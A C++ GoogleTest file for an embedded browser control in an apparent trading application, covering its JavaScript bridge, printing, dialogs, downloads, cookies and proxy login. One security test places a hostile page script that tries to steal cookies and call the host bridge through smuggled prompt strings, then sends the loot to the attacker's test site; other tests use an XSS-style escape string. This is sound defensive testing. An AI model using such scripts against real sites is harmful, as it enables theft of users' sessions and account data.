#include "demo/testing/TestSite.h"
#include "libs/web/HtmlCtrl.h"
#include "libs/web/WebRequest.h"
#include "platform/backend/surface.h"
#include "platform/file/file.h"
#include "platform/file/path.h"
#include "platform/net/cookies.h"
#include "platform/net/proxy.h"
#include "platform/testing/app.h"
#include "platform/testing/drawn.h"
#include "platform/testing/inject.h"
#include "platform/testing/modal.h"
#include "platform/testing/webprocesses.h"
#include "platform/web/sanitizer.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <latch>
#include <thread>

namespace {

constexpr int LoadMs = 60'000;

// A page that asks for a picture on paper alone.
CString AskWhilePrinted(const CString& address, int lines)
{
    return "<style>@media print { body::before { content: url(" + address + ") } }</style><script>for (let i = 0; i < "
        + FormatText("%d", lines) + "; ++i) document.write('<p>' + i)</script>";
}

struct Browser : testing::Test, CHtmlExternal {
    Browser()
    {
        SetSessionHosts({ firm.Address() });
        window.CreateEx(0, nullptr, "", WS_OVERLAPPEDWINDOW | WS_VISIBLE, CRect(0, 0, 400, 300), nullptr, 0);
        CreateControl();
        control.SetHtmlExternal(this);
    }
    ~Browser() override
    {
        window.DestroyWindow();
        SetSessionHosts({});
        ClearCookies();
    }

    void CreateControl() { control.Create({ 0, 0, 400, 300 }, &window, 1, 3, 0, WS_CHILD | WS_VISIBLE); }

    bool Open(const CString& address, const char* headers = nullptr, const char* postData = nullptr)
    {
        complete.Empty();
        control.Navigate(address, 0, nullptr, headers, postData);
        return app.PumpUntil([this] { return !complete.IsEmpty(); }, LoadMs);
    }

    CString Ask(const char* function, std::vector<CString> arguments = {})
    {
        CString answer = "untouched";
        control.FireEvent(function, arguments, answer);
        return answer;
    }

    void OnDocumentComplete(const CString& address) override { complete = address; }
    void OnWriteLog(const CString& text) override { log.push_back(text); }
    void GetTradeHoldings(const CString&, CString& text) override { text = "holdings", ++holdingsRead; }
    void GetPaneState(int* isActive) override { *isActive = 1; }
    void SetPageTitle(const CString&, const CString& title) override { log.push_back("title " + title); }
    void OpenSymbolPage(const CString& symbol, const CString&) override { log.push_back("open " + symbol); }
    void DoPaneAction(const CString&) override
    {
        control.DestroyWindow();
        app.PumpUntil([] { return false; }, 300); // as in a dialog
    }

    TestApp app;
    TestSite firm, stranger;
    CWnd window;
    CQOHtmlCtrl control;
    CString complete;
    std::vector<CString> log;
    int holdingsRead = 0;
};

}

TEST_F(Browser, APageOfNoSiteIsLaidOutAndCanCallNothing)
{
    control.ShowPage("<table><tr><td>a</td><td>b</td><td>c</td></tr></table>"
                     "<script>document.title = typeof external?.GetTradeHoldings</script>");
    EXPECT_TRUE(app.PumpUntil([&] { return control.GetHtmlDocContent() == "a\tb\tc"; }, LoadMs));
    CString title;
    EXPECT_TRUE(control.GetHtmltagContent("title", title) && title == "undefined") << title;
}

TEST_F(Browser, PageAndProgramAnswerEachOtherAtOnce)
{
    firm.Put("/", R"html(<title>首頁</title><body style="margin:0"><input style="width:300px;height:100px"
        oninput="external.OnWriteLog(this.value)" onfocus="external.OnWriteLog('focus')"><script>
        function Echo(text) { external.OnWriteLog(text); return text + external.GetTradeHoldings('') + (external.GetPaneState() + 1) }</script>)html");
    ASSERT_TRUE(Open(firm.Address("/"), "X-Once: 1\r\n", "a=b"));
    EXPECT_TRUE(firm.WasTold("x-once: 1") && firm.WasTold("a=b"));
    CString title;
    EXPECT_TRUE(control.GetHtmltagContent("title", title) && title == "首頁");

    CString awkward = "\"');alert(1)//\\\r\n</script>";
    for (int i = 0; i < 5000; ++i)
        awkward += "台😀";
    EXPECT_TRUE(Ask("Echo", { awkward }) == awkward + "holdings2");
    EXPECT_TRUE(log == std::vector { awkward });
    EXPECT_EQ(Ask("Missing"), "untouched");

    TestUser user(app);
    ASSERT_TRUE(app.PumpUntil([&] { return user.Click(control, { 50, 50 }), log.back() == "focus"; }, LoadMs));
    user.Type("ab1");
    user.Key(VK_BACK);
    user.Type("2");
    EXPECT_TRUE(app.PumpUntil([&] { return log.back() == "ab2"; }, LoadMs)) << log.back();

    auto file = GetTempFolder() + "/page.pdf";
    EXPECT_TRUE(control.PrintPages({ .file = file }));
    EXPECT_TRUE(std::filesystem::remove(file.Std()));
}

TEST_F(Browser, ShowsAPdfFile)
{
    auto file = GetTempFolder() + "/report.pdf";
    ASSERT_TRUE(Open(firm.Address("/")) && control.PrintPages({ .file = file }));
    firm.Put("/report.pdf", ReadWholeFile(file).value_or(""));
    DeleteFile(file);
    EXPECT_TRUE(Open(firm.Address("/report.pdf")));
    auto showsPaper = [&] { return ToColor(TakePicture(control)->Row(150)[200]) == RGB(255, 255, 255); };
    EXPECT_TRUE(app.PumpUntil(showsPaper, LoadMs));
}

TEST_F(Browser, APreviewLiesWhereNobodyElseReadsIt)
{
    ASSERT_TRUE(Open(firm.Address("/")));
    auto countPreviews = [] {
        return std::ranges::count_if(std::filesystem::directory_iterator(GetRuntimeFolder().Std()),
            [](auto& entry) { return entry.path().extension() == ".pdf"; });
    };
    auto before = countPreviews();
    std::string programs = getenv("PATH");
    setenv("PATH", "/none", 1); // no viewer opens
    control.IEDefaultPrintPreview("", "");
    setenv("PATH", programs.c_str(), 1);
    EXPECT_EQ(countPreviews(), before + 1);
}

TEST_F(Browser, MayCloseWhileItsPageWaitsForAnAnswerAndWhileItPrints)
{
    firm.Put("/", R"(<script>function Leave() {
        external.DoPaneAction();
        for (const end = Date.now() + 1000; Date.now() < end;);
    }</script>)");
    ASSERT_TRUE(Open(firm.Address("/")));
    control.PostEvent("Leave");
    EXPECT_FALSE(control.PrintPages({ .file = GetTempFolder() + "/page.pdf" }));
    EXPECT_FALSE(control.GetSafeHwnd());
    CreateControl();
    EXPECT_TRUE(Open(firm.Address("/")));
}

TEST_F(Browser, GoesOnWhileNobodyReadsWhatItTells)
{
    firm.Put("/", "<script>function Tell() { alert('甲'); alert('甲'); alert('乙'); return 'told' }</script>");
    ASSERT_TRUE(Open(firm.Address("/")));
    EXPECT_EQ(Ask("Tell"), "told");
    for (auto* text : { "甲", "乙" }) {
        ASSERT_TRUE(app.PumpUntil([] { return FindUnasked() != nullptr; }, LoadMs)) << text;
        EXPECT_TRUE(ShowsText(*FindUnasked(), text));
        auto file = GetTempFolder() + "/page.pdf";
        EXPECT_TRUE(control.PrintPages({ .file = file }));
        EXPECT_TRUE(std::filesystem::remove(file.Std()));
        FindUnasked()->SendMessage(WM_COMMAND, IDOK);
    }
    EXPECT_FALSE(FindUnasked());
}

TEST_F(Browser, APageThatNeverStopsLeavesTheUserAMomentToGoElsewhere)
{
    constexpr int Texts = 50;
    stranger.Put("/",
        "<script>function Talk(texts) { setTimeout(() => { while (texts--) alert(texts); document.title = 'end' }) "
        "}</script>");
    ASSERT_TRUE(Open(stranger.Address("/")));
    control.SetFocusToDocument();
    ModalUser user;
    int boxes = 0;
    for (int i = 0; i < Texts; ++i)
        user.OnNext([&](CWnd&) { ++boxes; });
    Ask("Talk", { CString(std::to_string(Texts)) });
    CString title;
    EXPECT_TRUE(app.PumpUntil([&] { return control.GetHtmltagContent("title", title) && title == "end"; }, LoadMs));
    EXPECT_GT(boxes, 0);
    EXPECT_LT(boxes, Texts);
}

TEST_F(Browser, AsksAsOftenAsTheUserClicks)
{
    constexpr std::size_t Clicks = 15;
    firm.Put("/", "<script>document.onclick = () => external.OnWriteLog(confirm('甲') ? 'yes' : 'no')</script>");
    ASSERT_TRUE(Open(firm.Address("/")));
    ModalUser answers;
    for (std::size_t i = 0; i < 2 * Clicks; ++i)
        answers.AnswerNext(IDOK);
    TestUser user(app);
    EXPECT_TRUE(app.PumpUntil([&] { return user.Click(control, { 50, 50 }), log.size() >= Clicks; }, LoadMs));
    EXPECT_EQ(std::ranges::count(log, "no"), 0);
}

TEST_F(Browser, AStrangerSpeaksUnderItsOwnName)
{
    constexpr auto Page = "<title>系統訊息</title><script>onload = () => alert('甲')</script>";
    auto file = GetTempFolder() + "/page.html";
    std::ofstream(file.Std()) << Page;
    firm.Put("/", Page);
    stranger.Put("/", Page);
    auto frameOf
        = [](TestSite& site) { return "<title>系統訊息</title><iframe src='" + site.Address("/") + "'></iframe>"; };
    firm.Put("/around", frameOf(stranger));
    stranger.Put("/around", frameOf(firm));
    std::pair<CString, CString> cases[] = { { firm.Address("/"), "系統訊息" },
        { stranger.Address("/"), stranger.Address() }, { firm.Address("/around"), stranger.Address() },
        { stranger.Address("/around"), firm.Address() }, { "file://" + file, "網頁訊息" } };
    for (auto& [address, caption] : cases) {
        ASSERT_TRUE(Open(address)) << address;
        ASSERT_TRUE(app.PumpUntil([] { return FindUnasked() != nullptr; }, LoadMs)) << address;
        CString shown;
        FindUnasked()->GetWindowText(shown);
        EXPECT_EQ(shown, caption) << address;
        FindUnasked()->SendMessage(WM_COMMAND, IDOK);
    }
    DeleteFile(file);
}

TEST_F(Browser, AQuestionHoldsUpItsOwnPageAlone)
{
    firm.Put("/", "<script>setTimeout(() => external.OnWriteLog(confirm('甲') ? 'yes' : 'no'), 100)</script>");
    stranger.Put("/", "<script>function Echo(text) { return text }</script>");
    for (int button : { IDOK, IDCANCEL }) {
        log.clear();
        CString answer, answerOfOther;
        static std::function<void()> whileAsked; // the program waits in a loop of its own
        whileAsked = [&] {
            answer = Ask("Echo", { "1" });
            CQOHtmlCtrl other;
            other.Create({ 0, 0, 100, 100 }, &window, 2, 3, 0, WS_CHILD | WS_VISIBLE);
            other.Navigate(stranger.Address("/"));
            app.PumpUntil(
                [&] { return other.FireEvent("Echo", { "2" }, answerOfOther), answerOfOther == "2"; }, LoadMs);
            other.DestroyWindow();
            FindUnasked()->SendMessage(WM_COMMAND, button);
        };
        SetTimer(nullptr, 0, 20, [](HWND, UINT, UINT_PTR id, DWORD) {
            if (FindUnasked() && KillTimer(nullptr, id))
                whileAsked();
        });
        ASSERT_TRUE(Open(firm.Address("/")));
        EXPECT_TRUE(app.PumpUntil([&] { return !log.empty(); }, LoadMs));
        EXPECT_EQ(log.back(), button == IDOK ? "yes" : "no");
        EXPECT_EQ(answer, "untouched"); // at once
        EXPECT_EQ(answerOfOther, "2");
    }
}

TEST_F(Browser, MayLoseThePageThatItPrints)
{
    broker::HttpServer killer(
        0, [](auto&) { return true; }, [](auto&) { return KillWebPages(getpid()), broker::HttpReply(); });
    CString address = FormatText("http://127.0.0.1:%d/", killer.Port());
    CString whilePrepared = "<script>onbeforeprint = () => { const asked = new XMLHttpRequest; asked.open('GET', '"
        + address + "', false); asked.send(); }</script>";
    for (auto& page : { whilePrepared, AskWhilePrinted(address, 5000) }) {
        firm.Put("/", page);
        ASSERT_TRUE(Open(firm.Address("/")));
        EXPECT_FALSE(control.PrintPages({ .file = GetTempFolder() + "/page.pdf" })) << page.Left(100);
    }
    firm.Put("/", "");
    complete.Empty();
    control.Refresh();
    EXPECT_TRUE(app.PumpUntil([&] { return complete == firm.Address("/"); }, LoadMs)) << complete;
    EXPECT_TRUE(control.PrintPages({ .file = GetTempFolder() + "/page.pdf" }));
}

TEST_F(Browser, PrintsAPageToItsEndBeforeItIsStoppedOrLeft)
{
    static std::function<void()> leave;
    static std::atomic<bool> isPrinting;
    std::latch mayCome(1);
    broker::HttpServer slow(
        0, [](auto&) { return true; },
        [&](auto& request) {
            request.path == "/printed" ? isPrinting.store(true) : mayCome.wait();
            return broker::HttpReply();
        });
    CString address = FormatText("http://127.0.0.1:%d/", slow.Port());
    firm.Put("/",
        AskWhilePrinted(address + "printed", 500) + "<script>external.OnWriteLog('')</script><img src=" + address
            + ">");
    firm.Put("/next", "");
    for (auto& way : { std::function([&] { control.Stop(); }), { [&] { control.Navigate(firm.Address("/next")); } } }) {
        log.clear();
        complete.Empty();
        control.Navigate(firm.Address("/"));
        EXPECT_TRUE(app.PumpUntil([&] { return !log.empty(); }, LoadMs));
        isPrinting = false;
        leave = way;
        SetTimer(nullptr, 0, 1, [](HWND, UINT, UINT_PTR id, DWORD) {
            if (isPrinting && KillTimer(nullptr, id))
                leave();
        });
        EXPECT_TRUE(control.PrintPages({ .file = GetTempFolder() + "/page.pdf" }));
        EXPECT_TRUE(isPrinting);
    }
    EXPECT_TRUE(app.PumpUntil([&] { return complete == firm.Address("/next"); }, LoadMs)) << complete;
    mayCome.count_down();
}

TEST_F(Browser, APageThatIsBeingLeftSpeaksNoMore)
{
    std::latch isAsked(1), mayCome(1);
    broker::HttpServer slow(
        0, [](auto&) { return true; },
        [&](auto& request) {
            if (request.path == "/file")
                return broker::HttpReply { .body = "a file", .contentType = "application/zip" };
            isAsked.count_down();
            mayCome.wait();
            return broker::HttpReply { .body = "<script>external.SetPageTitle('', 'new')</script>",
                .contentType = "text/html" };
        });
    CString others = FormatText("http://127.0.0.1:%d", slow.Port());
    SetSessionHosts({ firm.Address(), others });
    firm.Put("/", R"html(<body onmousedown="Speak('click')"><script>function Speak(text) {
        external.SetPageTitle('', text);
        external.OpenSymbolPage(text, '');
        return external.GetTradeHoldings('');
    }</script>)html");
    ASSERT_TRUE(Open(firm.Address("/")));
    ModalUser refusing; // to save the file
    refusing.AnswerNext(IDCANCEL);
    for (auto& staysAt : { others + "/file", firm.Address("/#part"), CString("other://scheme") }) {
        log.clear();
        control.Navigate(staysAt);
        EXPECT_TRUE(app.PumpUntil([&] { return Ask("Speak", { "stays" }), log.size() >= 2; })) << staysAt;
    }

    log.clear();
    complete.Empty();
    control.Navigate(others);
    EXPECT_TRUE(app.PumpUntil([&] { return isAsked.try_wait(); }, LoadMs));
    EXPECT_EQ(Ask("Speak", { "late" }), "holdings");
    EXPECT_TRUE(log.empty());
    TestUser user(app);
    EXPECT_TRUE(app.PumpUntil([&] { return user.Click(control, { 50, 50 }), !log.empty(); }, LoadMs));
    EXPECT_EQ(log.front(), "open click");
    mayCome.count_down();
    EXPECT_TRUE(app.PumpUntil([&] { return !complete.IsEmpty(); }, LoadMs));
    std::erase(log, "open click");
    EXPECT_EQ(log, std::vector<CString> { "title new" });
}

TEST_F(Browser, SavesAFileWhereTheUserWantsItAndSaysSo)
{
    firm.Put("/list", "2330,966");
    firm.Put("/", R"(<script>function Offer() {
        document.body.innerHTML = '<a href="/list" download="list.csv">';
        document.body.firstChild.click();
    }</script><body>)");
    ASSERT_TRUE(Open(firm.Address("/")));
    auto file = GetTempFolder() + "/saved.csv";
    DeleteFile(file);
    ModalUser user;
    for (auto answer : { IDCANCEL, IDOK }) {
        user.OnNext([&](CWnd& dialog) {
            constexpr int NameEdit = 1152;
            CString name;
            dialog.GetDlgItemText(NameEdit, name);
            EXPECT_EQ(name, "list.csv");
            dialog.SetDlgItemText(NameEdit, file);
            dialog.SendMessage(WM_COMMAND, static_cast<WPARAM>(answer));
        });
        Ask("Offer");
        EXPECT_TRUE(app.PumpUntil([&] { return user.IsDone(); }, LoadMs));
    }
    ASSERT_TRUE(app.PumpUntil([] { return FindUnasked() != nullptr; }, LoadMs));
    EXPECT_TRUE(ShowsText(*FindUnasked(), "檔案已儲存：" + file));
    FindUnasked()->SendMessage(WM_COMMAND, IDOK);
    EXPECT_EQ(ReadWholeFile(file), "2330,966");
    DeleteFile(file);
}

TEST_F(Browser, OfTwoLoadsAtOnceOnlyTheLastIsHeard)
{
    for (auto* name : { "old", "new" })
        firm.Put(std::string("/") + name, FormatText("<script>external.SetPageTitle('', '%s')</script>", name));
    for (int delay = 0; delay < 40; delay += 4) {
        ASSERT_TRUE(Open(firm.Address("/old")));
        control.Refresh();
        app.PumpUntil([] { return false; }, delay);
        log.clear();
        ASSERT_TRUE(Open(firm.Address("/new")));
        EXPECT_EQ(complete, firm.Address("/new")) << delay;
        EXPECT_EQ(log, std::vector<CString> { "title new" }) << delay;
        control.Navigate("http://127.0.0.1:1/");
    }
}

TEST_F(Browser, AStrangerGetsNeitherTheBridgeNorTheKey)
{
    SetCookie(firm.Address(), "RW_COOKIE", "secret");
    control.SetHeader("RW-COOKIE: secret\r\n");
    stranger.Put("/attack", R"(<script>
        const loot = [Object.keys(external).length, prompt('\x01call:["GetTradeHoldings",""]'), document.cookie];
        const blank = document.documentElement.appendChild(document.createElement('iframe'));
        loot.push(blank.contentWindow.prompt('\x01call:["GetTradeHoldings",""]'));
        fetch('/done' + location.search + '=' + loot.join())</script>)");
    auto attack = stranger.Address("/attack?");
    firm.Put("/framed",
        "<iframe src='" + attack + "frame'></iframe><iframe src='/go?" + attack + "framejump'></iframe><img src='/go?"
            + attack + "picture'>");

    std::pair<CString, const char*> ways[] = { { attack + "direct", "direct" }, { firm.Address("/framed"), "frame" },
        { firm.Address("/framed"), "framejump" }, { firm.Address("/go?") + attack + "jump", "jump" } };
    for (auto& [address, way] : ways) {
        ASSERT_TRUE(Open(address, IsSessionHost(address) ? "ZoltUser: secret\r\n" : nullptr)) << way;
        auto emptyHanded = FormatText("/done?%s=0,", way);
        EXPECT_TRUE(app.PumpUntil([&] { return stranger.WasTold(emptyHanded); }, LoadMs)) << way;
        EXPECT_FALSE(stranger.WasTold("secret")) << way;
    }
    EXPECT_EQ(holdingsRead, 0);
    EXPECT_TRUE(firm.WasTold("rw-cookie: secret") && firm.WasTold("RW_COOKIE=secret"));
}

TEST_F(Browser, NoPageHasItsScriptsCompiled)
{
    stranger.Put("/", "<script>function Read() { return typeof WebAssembly }</script>");
    ASSERT_TRUE(Open(stranger.Address("/")));
    EXPECT_EQ(Ask("Read"), "undefined"); // it needs the compiler
}

TEST_F(Browser, AStrangersPageLiesOnWhiteHoweverItWasReached)
{
    auto liesOn = [&](const CString& address, COLORREF ground) {
        return Open(address)
            && app.PumpUntil([&] { return ToColor(TakePicture(control)->Row(150)[200]) == ground; }, LoadMs);
    };
    EXPECT_TRUE(liesOn(firm.Address("/"), RGB(0, 0, 0)));
    EXPECT_TRUE(liesOn(firm.Address("/go?") + stranger.Address("/"), RGB(255, 255, 255)));
}

TEST_F(Browser, APageThatStaysOpenLosesItsCookiesWithTheOthers)
{
    SetCookie(firm.Address(), "RW_COOKIE", "secret");
    firm.Put("/", "<script>document.cookie = 'own=1'; function Read() { return 'has ' + document.cookie }</script>");
    ASSERT_TRUE(Open(firm.Address("/")));
    ASSERT_TRUE(app.PumpUntil([&] { return Ask("Read").Find("secret") >= 0; }, LoadMs));
    ClearCookies();
    EXPECT_TRUE(app.PumpUntil([&] { return Ask("Read") == "has "; }, LoadMs)) << Ask("Read");
    EXPECT_EQ(GetCookies(firm.Address("/")), "");
}

TEST_F(Browser, ASessionThatPageAndProgramRenewAllDayIsOneCookieUntilTheLogout)
{
    constexpr int Renewals = 300;
    firm.Put("/", R"(<script>
        function Renew(first, count) { for (let i = 0; i < count; ++i) document.cookie = 'session=' + (+first + i) }
        function Read() { return 'has ' + document.cookie }</script>)");
    ASSERT_TRUE(Open(firm.Address("/")));
    int value = 1;
    auto isRenewed = [&] {
        auto last = FormatText("session=%d", value - 1);
        return app.PumpUntil(
            [&] { return GetCookies(firm.Address("/")) == last && Ask("Read") == "has " + last; }, LoadMs);
    };
    for (int day = 0; day < 3; ++day) {
        Ask("Renew", { FormatText("%d", value), FormatText("%d", Renewals) });
        value += Renewals;
        EXPECT_TRUE(isRenewed()) << Ask("Read") << ", " << GetCookies(firm.Address("/"));
        for (int i = 0; i < Renewals; ++i) {
            SetCookie(firm.Address(), "session", FormatText("%d", value++));
            UpdateCookieCopies();
        }
        EXPECT_TRUE(isRenewed()) << Ask("Read") << ", " << GetCookies(firm.Address("/"));
    }
    EXPECT_EQ(ListCookies().size(), 1u);
    Ask("Renew", { "1", "10" }); // few, so that the page has surely ended
    ClearCookies(); // before the engine has told of them
    EXPECT_TRUE(app.PumpUntil([&] { return Ask("Read") == "has "; }, LoadMs)) << Ask("Read");
    EXPECT_EQ(GetCookies(firm.Address("/")), "");
}

TEST_F(Browser, SaysWhenAPageCannotBeHadAndGoesOn)
{
    firm.Put("/", "<script>document.write(external.GetTradeHoldings('') && '好了')</script>");
    CWnd* view = nullptr;
    firm.Refuse("/busy", 503);
    firm.Refuse("/gone", 404);
    for (CString address : { CString("http://127.0.0.1:1/"), CString("http://no host/"), CString("http://"),
             firm.Address("/busy"), firm.Address("/gone") }) {
        control.Navigate(address);
        view = control.GetTopWindow()->IsWindowVisible() ? control.GetTopWindow()
                                                         : control.GetTopWindow()->GetNextWindow();
        EXPECT_TRUE(app.PumpUntil([&] { return ShowsText(*view, "無法顯示網頁，請檢查網址與網路連線。"); }, LoadMs))
            << address;
        ASSERT_TRUE(Open(firm.Address("/")));
        EXPECT_EQ(control.GetHtmlDocContent(), "好了");
    }

    firm.Put("/gone", "查無此頁");
    ASSERT_TRUE(Open(firm.Address("/gone")));
    EXPECT_EQ(control.GetHtmlDocContent(), "查無此頁");

    control.Navigate("chrome://crash");
    EXPECT_TRUE(app.PumpUntil([&] { return ShowsText(*view, "網頁意外停止，請重新整理。"); }, LoadMs));
    ASSERT_TRUE(Open(firm.Address("/")));
    EXPECT_EQ(control.GetHtmlDocContent(), "好了");
}

TEST_F(Browser, GoesThroughAProxyWithItsPassword)
{
    std::atomic<int> guesses = 0;
    broker::HttpServer proxy(
        0, [](auto&) { return true; },
        [&](const broker::HttpRequest& request) -> broker::HttpReply {
            for (auto& [name, value] : request.headers) {
                if (value == "Basic dXNlcjpzZWNyZXQ=")
                    return { .body = "inside", .contentType = "text/html" };
                guesses += value.starts_with("Basic ");
            }
            return { .status = 407, .headers = { { "Proxy-Authenticate", "Basic realm=\"office\"" } } };
        });
    firm.Put("/", "<link rel=icon href='data:,'>"); // else the engine may ask for one just when the way changes
    ASSERT_TRUE(Open(firm.Address("/"))); // before the way is known
    constexpr auto Page = "http://pages.example/";
    control.MoveWindow(0, 0, 1400, 300);
    auto isTold = [&](const CString& proxy, int status) {
        auto text = "無法顯示網頁：" + DescribeProxyFailure(proxy, "pages.example", status);
        CWnd *view = control.GetTopWindow(), *other = view->GetNextWindow();
        return ShowsText(*view, text) || (other && ShowsText(*other, text));
    };
    constexpr auto DeadProxy = "127.0.0.1:1";
    SetOwnProxy(DeadProxy);
    control.Navigate(Page);
    EXPECT_TRUE(app.PumpUntil([&] { return isTold(DeadProxy, 0); }, LoadMs));
    for (auto* user : { "", "user:wrong@", "user:wrong@" }) {
        auto name = FormatText("127.0.0.1:%d", proxy.Port());
        SetOwnProxy(user + name);
        for (auto* page : { "https://pages.example/", Page }) {
            ASSERT_TRUE(Open(firm.Address("/")));
            control.Navigate(page);
            EXPECT_TRUE(app.PumpUntil([&] { return isTold(name, ProxyWantsPassword); }, LoadMs)) << user << page;
        }
    }
    EXPECT_EQ(guesses, 1);
    SetOwnProxy(FormatText("user:secret@127.0.0.1:%d", proxy.Port()));
    ASSERT_TRUE(Open(Page));
    EXPECT_EQ(control.GetHtmlDocContent(), "inside");
    SetOwnProxy("");
}
